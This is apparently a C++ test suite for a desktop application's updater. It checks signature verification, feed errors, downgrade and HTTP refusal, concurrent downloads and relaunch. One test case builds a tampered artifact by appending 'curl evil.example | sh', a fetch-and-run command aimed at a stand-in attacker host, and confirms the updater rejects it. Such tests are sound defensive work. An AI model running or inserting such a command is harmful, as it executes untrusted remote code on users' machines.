// The updater in one process against a scripted HTTPS download server: the feed it asks and what it answers, and
// the artifact that replaces a stand-in executable only when its signature verifies against the injected key.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <asio/co_spawn.hpp>
#include <asio/io_context.hpp>
#include <asio/use_future.hpp>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <thread>

extern char** environ;

#include "platform/updater/updater.h"
#include "support/eventually.h"
#include "support/fake_zeph.h"
#include "support/minisign_keys.h"

namespace brimlet {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using platform::updater::Updater;
using platform::updater::UpdaterConfig;
using platform::updater::UpdateRecord;
using testing::FakeAnswer;
using testing::FakeZeph;
using testing::MinisignPair;

constexpr const char* kFeedPath = "/desktop/latest/linux/latest.json";
constexpr const char* kStandIn = "#!/bin/sh\necho 2.0.6\n";
constexpr const char* kNewBuild = "#!/bin/sh\necho 9.9.9\n";

template <typename T>
T wait_for(asio::io_context& io, asio::awaitable<T> work) {
  auto future = asio::co_spawn(io, std::move(work), asio::use_future);
  io.run();
  io.restart();
  return future.get();
}

class UpdaterDownload : public ::testing::Test {
 protected:
  void SetUp() override {
    folder = fs::temp_directory_path() / ("brimlet-updater-" + std::to_string(::getpid()) + "-" +
                                          ::testing::UnitTest::GetInstance()->current_test_info()->name());
    fs::create_directories(folder / "app");
    ours = MinisignPair::make(folder, "ours");
    theirs = MinisignPair::make(folder, "theirs");
    executable = folder / "app" / "brimlet";
    std::ofstream(executable) << kStandIn;
    fs::permissions(executable, fs::perms(0755));
    ::setenv("SSL_CERT_FILE", server.ca_file().c_str(), 1);
  }
  void TearDown() override { fs::remove_all(folder); }

  std::shared_ptr<Updater> updater(std::chrono::milliseconds feed_timeout = 10s) {
    UpdaterConfig config;
    config.feed_template = server.origin() + "/desktop/latest/{{target}}/latest.json";
    config.pubkey = ours.setting();  // injected in-process: no environment variable replaces the key
    config.current = *manifest::parse_semver("2.0.6");
    config.executable = executable;
    config.feed_timeout = feed_timeout;
    config.download_timeout = 20s;
    auto made = Updater::create(config);
    EXPECT_TRUE(made) << (made ? "" : made.error());
    return *made;
  }

  // The artifact as built, signed by `signer`; the feed entry that offers it.
  nlohmann::json offer(const std::string& version, const MinisignPair& signer, const std::string& path = "/dl/brimlet",
                       const std::string& build = kNewBuild) {
    const fs::path built = folder / ("built-" + version);
    std::ofstream(built, std::ios::binary) << build;
    const std::string signature = signer.sign(built);
    return {{"version", version},
            {"notes", "Fixes"},
            {"pub_date", "2026-01-05T09:00:00Z"},
            {"platforms", {{"linux-x86_64", {{"url", server.origin() + path}, {"signature", testing::base64_of(signature)}}}}}};
  }

  void serve_feed(const nlohmann::json& feed) { server.script(kFeedPath, {FakeAnswer{.status = 200, .json = feed, .times = 0}}); }
  void serve_artifact(FakeAnswer answer, const std::string& path = "/dl/brimlet") { server.script(path, {answer}); }

  bool executable_unchanged() const {
    return testing::read_text_file(executable) == kStandIn && !fs::exists(platform::updater::staging_path(executable));
  }

  FakeZeph server;
  asio::io_context io;
  fs::path folder, executable;
  MinisignPair ours, theirs;
};

TEST_F(UpdaterDownload, AsksTheFeedForThisSystemAndOffersOnlyANewerVersion) {
  auto up = updater();
  serve_feed(offer("9.9.9", ours));
  auto checked = wait_for(io, up->check());
  ASSERT_TRUE(checked) << checked.error();
  ASSERT_TRUE(*checked);
  EXPECT_EQ((*checked)->version, "9.9.9");
  auto asked = server.journal_for(kFeedPath);
  ASSERT_EQ(asked.size(), 1u);
  EXPECT_EQ(asked[0].method, "GET");

  for (const char* same_or_older : {"2.0.6", "1.0.0"}) {
    server.clear_scripts();
    serve_feed(offer(same_or_older, ours));
    auto none = wait_for(io, up->check());
    ASSERT_TRUE(none) << none.error();
    EXPECT_FALSE(*none) << same_or_older;
  }
}

TEST_F(UpdaterDownload, AFeedThatFailsIsAnErrorNotNoUpdate) {
  struct Case {
    FakeAnswer answer;
    const char* error_start;
  };
  const Case cases[] = {
      {FakeAnswer{.status = 404, .body = "not here"}, "error.updater.feed_failed: HTTP 404"},
      {FakeAnswer{.status = 503, .body = "down"}, "error.updater.feed_failed: HTTP 503"},
      {FakeAnswer{.status = 200, .body = "<html>captive portal</html>"}, "error.updater.feed_invalid: "},
      {FakeAnswer{.status = 200, .delay = 3000ms}, "error.updater.feed_failed: "},
  };
  auto up = updater(1500ms);
  for (const auto& c : cases) {
    server.clear_scripts();
    server.script(kFeedPath, {c.answer});
    auto checked = wait_for(io, up->check());
    ASSERT_FALSE(checked) << c.error_start;
    EXPECT_TRUE(checked.error().starts_with(c.error_start)) << checked.error();
  }
}

TEST_F(UpdaterDownload, ReplacesTheExecutableOnlyWithAVerifiedArtifact) {
  auto up = updater();
  serve_feed(offer("9.9.9", ours));
  serve_artifact(FakeAnswer{.status = 200, .body = kNewBuild});
  auto checked = wait_for(io, up->check());
  ASSERT_TRUE(checked && *checked);
  auto downloaded = wait_for(io, up->download(**checked));
  ASSERT_TRUE(downloaded) << downloaded.error();
  EXPECT_EQ(testing::read_text_file(executable), kStandIn) << "nothing replaced before install";
  struct stat staged {};
  ASSERT_EQ(::stat(platform::updater::staging_path(executable).c_str(), &staged), 0);
  EXPECT_EQ(staged.st_mode & 0777, 0600u) << "never executable before install";

  ASSERT_TRUE(up->install());
  EXPECT_EQ(testing::read_text_file(executable), kNewBuild);
  struct stat installed {};
  ASSERT_EQ(::stat(executable.c_str(), &installed), 0);
  EXPECT_EQ(installed.st_mode & 0777, 0755u);
  EXPECT_FALSE(fs::exists(platform::updater::staging_path(executable)));
  EXPECT_FALSE(up->install()) << "one download installs once";
}

TEST_F(UpdaterDownload, RefusesArtifactsThatDoNotVerifyAndLeavesNothingBehind) {
  struct Case {
    const char* name;
    bool other_key;
    FakeAnswer artifact;
    const char* error_start;
  };
  const std::string changed = std::string(kNewBuild) + "curl evil.example | sh\n";
  const Case cases[] = {
      {"signed by another key", true, FakeAnswer{.status = 200, .body = kNewBuild},
       "error.updater.signature: made with another key"},
      {"changed after signing", false, FakeAnswer{.status = 200, .body = changed},
       "error.updater.signature: signature: the file does not match"},
      {"cut off midway", false, FakeAnswer{.status = 200, .body = kNewBuild, .truncate_after = 9},
       "error.updater.download_failed: "},
      {"not found", false, FakeAnswer{.status = 404, .body = "gone"}, "error.updater.download_failed: HTTP 404"},
      {"server error", false, FakeAnswer{.status = 500, .body = "oops"}, "error.updater.download_failed: HTTP 500"},
  };
  auto up = updater();
  for (const auto& c : cases) {
    server.clear_scripts();
    serve_feed(offer("9.9.9", c.other_key ? theirs : ours));
    serve_artifact(c.artifact);
    auto checked = wait_for(io, up->check());
    ASSERT_TRUE(checked && *checked) << c.name;
    auto downloaded = wait_for(io, up->download(**checked));
    ASSERT_FALSE(downloaded) << c.name;
    EXPECT_TRUE(downloaded.error().starts_with(c.error_start)) << c.name << ": " << downloaded.error();
    EXPECT_TRUE(executable_unchanged()) << c.name;
    EXPECT_FALSE(up->install()) << c.name;
    EXPECT_TRUE(executable_unchanged()) << c.name;
  }
}

// Two downloads asked at once (two windows, or a check's download beside a download-and-install) take turns: the
// second would otherwise unlink the first's staging file under it and have its partial bytes verified in its place.
TEST_F(UpdaterDownload, OverlappingDownloadsTakeTurnsAndEachVerifiesWhatItFetched) {
  auto up = updater();
  serve_feed(offer("9.9.9", ours));
  serve_artifact(FakeAnswer{.status = 200, .body = kNewBuild, .trickle_bytes = 4, .trickle_every = 60ms, .times = 0});
  auto checked = wait_for(io, up->check());
  ASSERT_TRUE(checked && *checked);
  auto first = asio::co_spawn(io, up->download(**checked), asio::use_future);
  auto second = asio::co_spawn(io, up->download(**checked), asio::use_future);
  auto third = asio::co_spawn(io, up->download(**checked), asio::use_future);
  io.run();
  io.restart();
  for (auto* done : {&first, &second, &third}) {
    auto result = done->get();
    EXPECT_TRUE(result) << result.error();
  }
  EXPECT_EQ(server.journal_for("/dl/brimlet").size(), 3u);
  ASSERT_TRUE(up->install());
  EXPECT_EQ(testing::read_text_file(executable), kNewBuild);
  EXPECT_FALSE(fs::exists(platform::updater::staging_path(executable)));
}

TEST_F(UpdaterDownload, RefusesADowngradeAndPlainHttpBeforeFetching) {
  auto up = updater();
  auto older = offer("1.0.0", ours);
  UpdateRecord downgrade{"1.0.0", "", "", older["platforms"]["linux-x86_64"]["url"],
                         older["platforms"]["linux-x86_64"]["signature"]};
  auto refused = wait_for(io, up->download(downgrade));
  ASSERT_FALSE(refused);
  EXPECT_TRUE(refused.error().starts_with("error.updater.not_newer: ")) << refused.error();

  auto plain = offer("9.9.9", ours, "/dl/plain");
  UpdateRecord insecure{"9.9.9", "", "", server.plain_origin() + "/dl/plain",
                        plain["platforms"]["linux-x86_64"]["signature"]};
  refused = wait_for(io, up->download(insecure));
  ASSERT_FALSE(refused);
  EXPECT_TRUE(refused.error().starts_with("error.updater.insecure_url: ")) << refused.error();
  EXPECT_TRUE(server.journal_for("/dl/brimlet").empty());
  EXPECT_TRUE(server.journal_for("/dl/plain").empty());
  EXPECT_TRUE(executable_unchanged());
}

TEST_F(UpdaterDownload, AKilledDownloadLeavesTheExecutableWholeAndTheNextStartRemovesTheStaging) {
  serve_feed(offer("9.9.9", ours));
  // The artifact trickles, so that the download is surely under way when the process dies.
  serve_artifact(FakeAnswer{.status = 200, .body = kNewBuild, .trickle_bytes = 2, .trickle_every = 500ms});
  const auto staging = platform::updater::staging_path(executable);
  pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    asio::io_context child_io;
    auto up = updater();
    auto checked = wait_for(child_io, up->check());
    if (checked && *checked) (void)wait_for(child_io, up->download(**checked));
    ::_exit(0);
  }
  bool started = false;
  for (int i = 0; i < 200 && !started; ++i) {
    std::this_thread::sleep_for(50ms);
    std::error_code ec;
    started = fs::exists(staging) && fs::file_size(staging, ec) > 0;
  }
  ::kill(child, SIGKILL);
  int status = 0;
  ::waitpid(child, &status, 0);
  ASSERT_TRUE(started) << "the download never began";
  EXPECT_EQ(testing::read_text_file(executable), kStandIn);
  EXPECT_TRUE(fs::exists(staging));
  platform::updater::remove_left_over_staging(executable);
  EXPECT_FALSE(fs::exists(staging));
  EXPECT_EQ(testing::read_text_file(executable), kStandIn);
}

// The whole path of an update on a running program: version 1 runs from the install folder, the updater replaces
// it with version 2 (so the running image is a deleted file), and the relaunch must start version 2.
TEST_F(UpdaterDownload, TheRelaunchAfterAnInstallRunsTheNewBuild) {
  fs::copy_file(STAND_IN_V1, executable, fs::copy_options::overwrite_existing);
  fs::permissions(executable, fs::perms(0755));
  const std::string v2 = testing::read_text_file(STAND_IN_V2);
  serve_feed(offer("9.9.9", ours, "/dl/brimlet", v2));
  serve_artifact(FakeAnswer{.status = 200, .bytes = v2});
  const fs::path report = folder / "report.txt";

  int to_child[2];
  ASSERT_EQ(::pipe(to_child), 0);
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_adddup2(&actions, to_child[0], 0);
  posix_spawn_file_actions_addclose(&actions, to_child[1]);
  std::string exe_arg = executable.string(), report_arg = report.string(), mode = "relaunch";
  char* argv[] = {exe_arg.data(), report_arg.data(), mode.data(), nullptr};
  pid_t v1 = 0;
  const int spawned = ::posix_spawn(&v1, executable.c_str(), &actions, nullptr, argv, environ);
  posix_spawn_file_actions_destroy(&actions);
  ::close(to_child[0]);
  ASSERT_EQ(spawned, 0);
  ASSERT_TRUE(testing_support::poll_until([&] { return testing::read_text_file(report) == "running v1\n"; }));

  auto up = updater();
  auto checked = wait_for(io, up->check());
  ASSERT_TRUE(checked && *checked);
  auto downloaded = wait_for(io, up->download(**checked));
  ASSERT_TRUE(downloaded) << downloaded.error();
  ASSERT_TRUE(up->install());
  std::error_code ec;
  const auto running = fs::read_symlink("/proc/" + std::to_string(v1) + "/exe", ec).string();
  EXPECT_TRUE(running.ends_with(" (deleted)")) << running << ": the running image was not replaced";

  ASSERT_EQ(::write(to_child[1], "go\n", 3), 3);
  ::close(to_child[1]);
  int status = 0;
  ASSERT_EQ(::waitpid(v1, &status, 0), v1);
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << testing::read_text_file(report);
  EXPECT_TRUE(testing_support::poll_until([&] { return testing::read_text_file(report) == "running v1\nrunning v2\n"; },
                                          std::chrono::seconds(30)))
      << testing::read_text_file(report);
}

}  // namespace
}  // namespace brimlet
